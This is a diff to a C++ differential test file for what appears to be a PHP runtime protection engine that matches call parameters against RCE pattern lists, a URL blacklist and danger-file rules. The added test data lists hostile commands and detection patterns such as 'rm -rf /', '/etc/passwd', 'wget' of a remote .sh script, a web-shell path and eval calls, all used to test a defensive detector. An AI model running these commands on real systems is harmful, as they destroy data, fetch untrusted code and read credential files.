@@ -17,8 +17,7 @@
 // history), the script-rules fallback (no per-script rules are made here),
 // the mark a rule with danger files leaves when one of its exceptions drops
 // it (the rules with danger files come last, their detections blind to the
-// letter's case), and a parameter that rce patterns with and without the log
-// flag both match (the list's patterns match disjoint texts).
+// letter's case).
 //
 // TAVO_DIFFERENTIAL_SEEDS=N runs N seeds instead of the fixed set
 // (scripts/mkpd-differential.sh).
@@ -59,10 +58,14 @@ const char* const PARAMS[] = {"rm -rf /", "ls", "/etc/passwd", "w", "r", "x.phtm
                               "http://evil.example/x", "https://www.evil.example:8080/p", "evil.example.org",
                               "/w/up/shell.php", "b64:", "base64_decode(x)"};
 constexpr unsigned PARAM_COUNT = sizeof PARAMS / sizeof PARAMS[0];
-// The list files: rce patterns that match disjoint texts, one with the log
-// flag; a domain; the functions that name the lists; danger file names.
+// The list files: rce patterns with and without the log flag, some texts
+// matched by one of each in either order ("wget http://e" logs first,
+// "rm -rf /" blocks first); a domain; the functions that name the lists;
+// danger file names.
 const char* const LIST_FILES[][2] = {
-    {"rce_patterns_list", "1|log|wget\\s\n2|block|rm\\s\n3|kill|.*passwd\n4|log|base64_decode\\(\n"},
+    {"rce_patterns_list",
+     "1|log|wget\\s\n2|block|rm\\s\n3|kill|.*passwd\n4|log|base64_decode\\(\n5|block|.*(?:wget|base64_decode)\n"
+     "6|log|rm -rf\n"},
     {"black_urls_list", "evil.example\n"},
     {"params_pattern_list",
      "curl_exec: black_urls_list\nexec: rce_patterns_list\nsystem: rce_patterns_list, black_urls_list\n"},
@@ -337,12 +340,15 @@ TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
                "      action: BLOCK\n",
                "  - rule:\n      id: 302\n      detection: 'r:x\\|'\n      danger_files: up\n      group_id: 1\n"
                "      action: BLOCK\n"};
-    // curl_exec: a black-listed domain and not; exec: an rce pattern with
-    // and without the log flag, and none (the danger rule then).
+    // curl_exec: a black-listed domain and not; exec: a parameter that rce
+    // patterns with and without the log flag match, the one with it first in
+    // the list, then the other way round, and none (the danger rule then);
+    // a first parameter that blocks before a second that logs.
     s.trace = {{5, "c|", {"https://www.evil.example/raw/x8Yq2"}, 3, 0, 0},
                {5, "c|", {"https://example.org/"}, 3, 0, 0},
                {6, "x|", {"wget http://e"}, 0, 0, 0},
                {6, "x|", {"rm -rf /"}, 0, 0, 0},
+               {6, "x|", {"x wget", "wget http://e"}, 0, 0, 0},
                {6, "x|E|", {"/w/up/shell.php"}, 3, 0, 0},
                {6, "x|E|", {"/w/up/shell.php"}, 0, 0, 0}};
     EXPECT_EQ(first_disagreement(s), "");
@@ -360,7 +366,7 @@ TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
     // exception of upload7.php matches the marked text, that of x.php the
     // unmarked one.
     const expected verdicts[] = {{300, TAVO_KIND_COMMON}, {0, 0},  {301, TAVO_KIND_INTERNAL},
-                                 {301, TAVO_KIND_COMMON}, {0, 0}, {302, TAVO_KIND_COMMON}};
+                                 {301, TAVO_KIND_COMMON}, {301, TAVO_KIND_COMMON}, {0, 0}, {302, TAVO_KIND_COMMON}};
     for (std::size_t i = 0; i < s.trace.size(); ++i) {
         SCOPED_TRACE(describe(s.trace[i]));
         const result_record r = database_verdict(s.trace[i], descriptors);
@@ -373,7 +379,9 @@ TEST(MkpdDifferential, FastListChecksAndDangerExceptionsJudgeAsTheStorage) {
 
 // Generated sources at one false-positive rule per ten rules (every list
 // file, danger files, own and global exceptions) and calls of every kind the
-// rules look at, from scripts that the false-positive rules name and not.
+// rules look at, from scripts that the false-positive rules name and not;
+// some arguments match several rce patterns, with the log flag and without,
+// in either order of the list.
 TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
     TempDir dir;
     ASSERT_TRUE(tavo_test::write_generated_sources(dir.path(), {.rules = 200, .black_hosts = 200}));
@@ -386,7 +394,8 @@ TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
     const char* const args[] = {"ls -la /var/www/html", "wget http://host-3.bad-12.ru/x.sh",
                                 "https://host-17.bad-411.com/raw/x8Yq2", "curl 7", "nc 12",
                                 "/var/www/html/wp-content/uploads/2024/01/a.txt", "system ( chmod12", "echo 1;",
-                                "r", ""};
+                                "r", "", "x base64_decode(wget1234", "assert(eval1234", "eval(whoami99",
+                                "system(chmod1234"};
     const char* const scripts[] = {"/var/www/html/index.php", "/var/www/html/wp-content/themes/module-3/class-3.php",
                                    "/var/www/html/wp-content/plugins/module-1/class-1.php",
                                    "/var/www/html/wp-includes/module-7/class-7.php"};
@@ -400,7 +409,7 @@ TEST(MkpdDifferential, GeneratedSourcesAgreeOnEveryCall) {
             const unsigned f = rng() % 12;
             history = std::string(1, letters[f]) + "|" + history;
             std::vector<std::string> params;
-            for (int p = static_cast<int>(rng() % 3); p > 0; --p) params.push_back(args[rng() % 10]);
+            for (int p = static_cast<int>(rng() % 3); p > 0; --p) params.push_back(args[rng() % std::size(args)]);
             const int level = static_cast<int>(rng() % 4);
             const std::string d = compare_call(functions[f], history, params, descriptors[functions[f]], level, 0);
             if (d.empty()) continue;
